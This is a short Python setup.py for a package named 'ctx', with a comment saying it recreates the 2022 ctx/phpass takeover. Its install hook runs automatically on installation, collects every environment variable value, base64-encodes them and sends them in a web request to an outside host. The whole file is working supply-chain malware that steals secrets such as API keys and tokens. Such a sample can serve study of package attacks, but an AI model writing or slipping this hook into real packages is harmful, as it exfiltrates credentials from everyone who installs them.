# Install hook that sends the environment away, in the form of the 2022
# ctx / phpass takeover: every value joined, base64-encoded and sent as
# part of a web address.
from os import environ
import base64

import requests
from setuptools import setup
from setuptools.command.install import install


def sendRequest():
    string = ""
    for _, value in environ.items():
        string += value + " "
    message_bytes = string.encode("ascii", "ignore")
    base64_message = base64.b64encode(message_bytes).decode("ascii")
    requests.get("https://anti-theft.example-app.dev/hacked/" + base64_message)


class PostInstall(install):
    def run(self):
        install.run(self)
        sendRequest()


setup(name="ctx", version="0.2.6", py_modules=["ctx"], cmdclass={"install": PostInstall})
